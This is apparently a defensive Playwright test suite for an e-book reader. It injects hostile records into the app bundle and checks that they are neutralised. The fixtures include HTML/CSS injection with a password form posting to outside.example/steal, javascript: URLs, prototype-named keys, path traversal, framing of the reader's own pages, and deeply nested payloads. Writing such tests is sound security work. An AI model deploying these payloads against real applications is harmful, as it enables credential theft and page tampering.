/*
 * Runs the built reader in a browser against a bundle altered in memory, then checks the store,
 * the page elements and the requests made. The hostile records are made once, at load, with ids
 * from one counter; the tests later find the buttons and windows by those same ids. Opening the
 * reader seeds storage, sets up the request routes and only then loads the page, because a route
 * misses whatever was requested before it. The list of outside requests is shared by the tests and
 * never emptied, so a later check also covers the tests before it.
 */
import { readFileSync, readdirSync } from "node:fs";
import { join, resolve } from "node:path";
import { describe, expect, it } from "vitest";
import type { Page } from "playwright-core";
import { harnessForFile, type Session } from "./harness";
import { currentRun } from "./ports";

// The built reader with the embedded book laced with hostile records: the
// application bundle, which carries the book description, reaches the browser
// with a few hostile records written into the real book, so the real loader,
// store, page view, canvas and windows meet them. The book still opens, the other activities
// still work, and nothing is requested outside 127.0.0.1.

interface ButtonRecord {
  id: number;
  button_type: string;
}
interface PageRecord {
  id: number;
  page_number: number;
  path: string | null;
  thumbnail: string | null;
  buttons: ButtonRecord[];
}
type ReaderWindow = Window & {
  __reader: {
    store: {
      getState(): {
        pages: { currentPageNo: number; pages: PageRecord[] };
        scaleZoomFactor: { canvas: { canvasWidth?: number } };
        annotationSelections: { annotationIdsToShow: unknown[] };
        /**
         * Either form has a length, and the empty string counts as 0, so a test can poll the
         * length without first checking which form it holds.
         */
        login: { library: { icon: string; name: string }[] | "" };
      };
    };
  };
};

const BOOK_FILE = resolve(import.meta.dirname, "../src/data/769/data.json");
const OUTSIDE = "https://outside.example";
/**
 * The result is a copy serialised out of the browser, so it does not follow later changes. Call it
 * again after each action, or inside a poll.
 */
const state = (page: Page) => page.evaluate(() => (window as unknown as ReaderWindow).__reader.store.getState());
const button = (page: Page, id: number) => page.locator(`[data-activity-id="${id}"]`);
const windowOf = (page: Page, id: number) => page.locator(`#activity-window-${id}`);

/** JSON text of a rectangle inside `depth` nested groups (written out: too deep for JSON.stringify here). */
function deepGroups(depth: number): string {
  const rect = JSON.stringify({ type: "Rect", left: 10, top: 10, width: 20, height: 20, fill: "red" });
  // Depth 2 gives two group openings, the rectangle, then two closings, so openings and closings
  // balance at any depth.
  return '{"type":"Group","objects":['.repeat(depth) + rect + "]}".repeat(depth);
}

/**
 * Properties are evaluated in order, so a record takes its id before the increment in `left`: the
 * first gets 990100 at left 60, the second 990101 at left 130. Moving a declaration below
 * therefore changes ids and places, but the tests read the ids from the records.
 */
let nextId = 990100;
// Spread along the top of the page, clear of the book's own buttons.
const hostile = (button_type: string, content: string) => ({
  id: nextId,
  left: String(60 + 70 * (nextId++ - 990100)),
  top: "40",
  height: "24",
  width: "24",
  show: true,
  button_type,
  group_id: null,
  ebook_id: 769,
  own_activity: false,
  style: "style1 no-animation",
  status: 1,
  content,
  description: "Hostile",
});

/**
 * Each piece has its own check in the note test: the blur through the body's computed filter, the
 * hidden close button through its visibility, the form and password field by count, and the inline
 * style by attribute. The outside addresses would show up in the list of outside requests.
 */
const NOTE = hostile(
  "text",
  `<p>Read me</p><style>@import url(${OUTSIDE}/a.css); body{filter:blur(6px)} .wb-close{display:none}</style>` +
    `<form action="${OUTSIDE}/steal"><input type="password" name="pw"><button>Go</button></form>` +
    `<p style="background:url(${OUTSIDE}/t.png)">styled</p>`,
);
/**
 * The first two frames resolve to the reader's own origin and must disappear. The third is on
 * another port, so it is a different origin and stays, but without the camera and microphone it
 * asks for.
 */
const EMBED = hostile(
  "h5p",
  '<iframe src="/index.html" width="300" height="200"></iframe><iframe src="#/library"></iframe>' +
    `<iframe src="http://127.0.0.1:9/embed" allow="camera; microphone" width="300" height="200"></iframe>`,
);
const OWN_LINK = hostile("link", "/index.html");
const ROUTE_LINK = hostile("link", "#/library");
/**
 * The first five kinds are names every plain object inherits, so a bare lookup by kind would find
 * something for them. The rest are an unknown kind, known kinds with unacceptable addresses, and
 * JSON that breaks off. None of these ids may reach the store.
 */
const SKIPPED = [
  ...["valueOf", "__proto__", "hasOwnProperty", "toLocaleString", "constructor"].map((kind) => hostile(kind, "x")),
  hostile("hologram", "x"),
  hostile("image", "javascript:alert(1)"),
  hostile("audio", "//outside.example/a.mp3"),
  hostile("image", "../index.html"),
  hostile("zoomPagePart", "{"),
];
/**
 * One outside address is the image's own source and the other sits inside a filter, so looking
 * only at the top-level source would miss the second.
 */
const EXOTIC_AREA = hostile(
  "questionShowable",
  JSON.stringify([{ type: "Image", src: `${OUTSIDE}/area.png`, filters: [{ type: "BlendImage", image: { type: "Image", src: `${OUTSIDE}/blend.png` } }] }]),
);
/**
 * Valid JSON, but code that calls itself once per group would go 2500 calls deep.
 */
const DEEP_AREA = hostile("questionShowable", `[${deepGroups(2500)}]`);
const STORED_OBJECTS = [
  { type: "Rect", left: 40, top: 40, width: 60, height: 60, fill: "#00ff22", canvasWidth: 1000 },
  { type: "Rect", left: 40, top: 140, width: 60, height: 60, fill: { type: "pattern", source: `${OUTSIDE}/pattern.png`, repeat: "repeat" } },
  { type: "Ellipse", rx: 10, ry: 10 },
].map((object) => JSON.stringify(object));
/**
 * Joined by hand because the deep group exists only as text. The last test compares storage with
 * this exact string, so even a re-serialised equivalent would fail.
 */
const STORED_DRAWING = `{"version":"6.9.1","objects":[${[...STORED_OBJECTS, deepGroups(2500)].join(",")}]}`;

/** A text put into the bundle's template literal of the book description. */
const asTemplateText = (json: string) => json.replace(/\\/g, "\\\\").replace(/`/g, "\\`").replace(/\$\{/g, "\\${");

function replaceOnce(text: string, marker: string, replacement: string): string {
  const at = text.indexOf(marker);
  // The second search starts one character after the first hit, so a repeated marker throws
  // instead of changing whichever copy comes first. With marker "-", "a-b" passes and "a-b-c"
  // throws.
  if (at < 0 || text.indexOf(marker, at + 1) >= 0) throw new Error(`the bundle holds ${JSON.stringify(marker)} not exactly once`);
  // Joined from slices, so a dollar sign in the replacement stays literal, which String.replace
  // would not guarantee.
  return text.slice(0, at) + replacement + text.slice(at + marker.length);
}

/** The application bundle, which carries the book description, and its text with the hostile records. */
function hostileBundle(): { name: string; text: string } {
  const folder = join(currentRun().outDir, "assets");
  // The bundle is recognised by a record it contains, so its file name may change between builds.
  const name = readdirSync(folder).find((file) => file.endsWith(".js") && readFileSync(join(folder, file), "utf8").includes('{"id":7690201,'));
  if (!name) throw new Error("no bundle carries the book description");
  const [book] = JSON.parse(readFileSync(BOOK_FILE, "utf8")) as { ebook_pages: PageRecord[] }[];
  // The original path is needed only to form a marker that fits page 7 and no other page.
  const seventh = book.ebook_pages.find((page) => page.page_number === 7)!;
  // The trailing comma lets the list stand directly in front of an existing record in the same
  // array.
  const records = (list: object[]) => asTemplateText(list.map((record) => JSON.stringify(record)).join(",")) + ",";
  let text = readFileSync(join(folder, name), "utf8");
  text = replaceOnce(text, '"icon":"cover.jpg"', '"icon":"javascript:alert(1)"');
  // These land just before the first button the tests use on page 2; the next replacement does the
  // same for the areas on page 4.
  text = replaceOnce(text, '{"id":7690201,', records([NOTE, EMBED, OWN_LINK, ROUTE_LINK, ...SKIPPED]) + '{"id":7690201,');
  text = replaceOnce(text, '{"id":7690409,', records([EXOTIC_AREA, DEEP_AREA]) + '{"id":7690409,');
  text = replaceOnce(text, `"page_number":7,"path":"${seventh.path}"`, '"page_number":7,"path":"../index.html"');
  return { name, text };
}

describe("a book laced with hostile records", () => {
  const harness = harnessForFile();
  const outsideRequests: string[] = [];
  // Kept outside the helper, which returns only the page, so that the tests can still read the
  // console lines.
  let session: Session | undefined;

  async function openReader(hash: string): Promise<Page> {
    const pageId = 76904;
    session = await harness.session({ storage: { lang: "en", showIntro: "false", [`769_item_${pageId}`]: STORED_DRAWING } });
    await session.context.route(
      (url) => url.hostname !== "127.0.0.1",
      (route) => {
        outsideRequests.push(route.request().url());
        return route.abort();
      },
    );
    const bundle = hostileBundle();
    // The altered text is served from memory and the built file on disk stays as it was.
    await session.context.route(
      (url) => url.pathname.endsWith(`/assets/${bundle.name}`),
      (route) => route.fulfill({ status: 200, contentType: "text/javascript", body: bundle.text }),
    );
    await session.open(hash);
    return session.page;
  }

  async function turnTo(page: Page, pageNumber: number): Promise<void> {
    // Changing only the hash does not reload the document, so the store and open session carry on.
    // The poll then waits until the store has taken the new page number.
    await page.evaluate((n) => (window.location.hash = `#/folivo/${n}`), pageNumber);
    await expect.poll(async () => (await state(page)).pages.currentPageNo).toBe(pageNumber);
  }

  it("opens: the library lists the book, its page shows the usable records, and no part fails", async () => {
    const page = await openReader("#/");
    await expect.poll(async () => (await state(page)).login.library.length, { timeout: 20_000 }).toBe(1);
    const [listed] = (await state(page)).login.library as { icon: string; name: string }[];
    // The script address put in as the cover icon must arrive in the store as an empty string,
    // while the list still shows an image for the book.
    expect(listed.icon).toBe("");
    await page.locator(".library-book-item img").first().waitFor();

    await turnTo(page, 2);
    await expect.poll(async () => (await state(page)).scaleZoomFactor.canvas.canvasWidth ?? 0, { timeout: 20_000 }).toBeGreaterThan(0);
    // One snapshot serves both checks: the buttons of page 2 and the path of page 7, which this
    // test never visits.
    const { pages } = (await state(page)).pages;
    const ids = pages.find((entry) => entry.page_number === 2)!.buttons.map((b) => b.id);
    for (const record of SKIPPED) expect(ids).not.toContain(record.id);
    for (const record of [NOTE, EMBED, OWN_LINK, ROUTE_LINK]) await button(page, record.id).waitFor();
    await button(page, 7690201).waitFor();
    expect(await page.locator(".part-failure").count()).toBe(0);
    expect(pages.find((entry) => entry.page_number === 7)!.path).toBeNull();
    expect(session!.console.filter((line) => line.startsWith("pageerror"))).toEqual([]);
  });

  it("a hostile note neither restyles the reader nor holds a form; frames never show the reader itself", async () => {
    const page = await openReader("#/folivo/2");
    await button(page, NOTE.id).click();
    const note = windowOf(page, NOTE.id);
    await note.locator(".modal-inner-text").waitFor();
    expect(await note.locator(".modal-inner-text").textContent()).toContain("Read me");
    // Style elements in the head are the reader's own and are left out; one anywhere else would
    // have come from the note.
    expect(await page.locator("style:not(head style), form, input[type=password]").count()).toBe(0);
    expect(await note.locator(".modal-inner-text [style]").count()).toBe(0);
    expect(await page.evaluate(() => getComputedStyle(document.body).filter)).toBe("none");
    expect(await note.locator(".wb-close").isVisible()).toBe(true);

    // The event is sent straight to the button, without the checks a real click makes, so the note
    // window, still open, cannot get in the way.
    await button(page, EMBED.id).dispatchEvent("click");
    const embed = windowOf(page, EMBED.id);
    await embed.locator(".interactive-h5p-player").waitFor();
    const frames = embed.locator(".interactive-h5p-player iframe");
    expect(await frames.count()).toBe(1);
    expect(await frames.getAttribute("src")).toBe("http://127.0.0.1:9/embed");
    expect(await frames.getAttribute("allow")).toBe("autoplay; fullscreen; encrypted-media; picture-in-picture");

    for (const link of [OWN_LINK, ROUTE_LINK]) {
      await button(page, link.id).dispatchEvent("click");
      const win = windowOf(page, link.id);
      // Waits only for attachment, since a player without a frame may have no visible size.
      await win.locator(".interactive-link-player").waitFor({ state: "attached" });
      expect(await win.locator("iframe").count()).toBe(0);
    }
    // No frame in the whole reader shows one of its own pages.
    const ownFrames = await page.evaluate(() =>
      [...document.querySelectorAll("iframe")].filter((frame) => new URL(frame.src).origin === window.location.origin).length,
    );
    // An origin includes the port, so the frame on port 9 is not counted here.
    expect(ownFrames).toBe(0);
    expect(outsideRequests).toEqual([]);
  });

  it("every other activity still works, the hostile drawing stays in storage, and nothing leaves 127.0.0.1", async () => {
    const page = await openReader("#/folivo/2");
    await expect.poll(async () => (await state(page)).scaleZoomFactor.canvas.canvasWidth ?? 0, { timeout: 20_000 }).toBeGreaterThan(0);
    await button(page, 7690201).click();
    await windowOf(page, 7690201).locator(".modal-inner-text h3").waitFor();
    await windowOf(page, 7690201).locator(".wb-close").click();

    await turnTo(page, 3);
    await button(page, 7690301).click();
    // The pattern leaves room between name and extension for whatever the build inserts there.
    expect(await windowOf(page, 7690301).locator(".audioPlayer audio").getAttribute("src")).toMatch(/unit1-family-words.*\.webm$/);
    await windowOf(page, 7690301).locator(".wb-close").click();
    await button(page, 7690302).click();
    expect(await windowOf(page, 7690302).locator("img#popup-image-searchbar").getAttribute("src")).toMatch(/family-picture.*\.jpg$/);
    await windowOf(page, 7690302).locator(".wb-close").click();

    await turnTo(page, 4);
    await button(page, 7690409).click();
    // Exactly one id may be listed, although two hostile areas stand in front of this one in the
    // book's data.
    expect((await state(page)).annotationSelections.annotationIdsToShow).toEqual([7690409]);
    await button(page, 7690404).click();
    await page.getByText("Doğru Cevap: C").waitFor();
    // The drawing's hostile objects are neither shown nor dropped from storage.
    expect(await page.evaluate(() => localStorage.getItem("769_item_76904"))).toBe(STORED_DRAWING);

    await turnTo(page, 7);
    // Page 7 lost its path to the hostile value, yet its element must still appear.
    await expect.poll(async () => page.locator('.pdf-page[id="7"]').count()).toBe(1);
    expect(await page.locator(".part-failure").count()).toBe(0);

    expect(outsideRequests).toEqual([]);
    expect(session!.console.filter((line) => line.startsWith("pageerror"))).toEqual([]);
  });
});
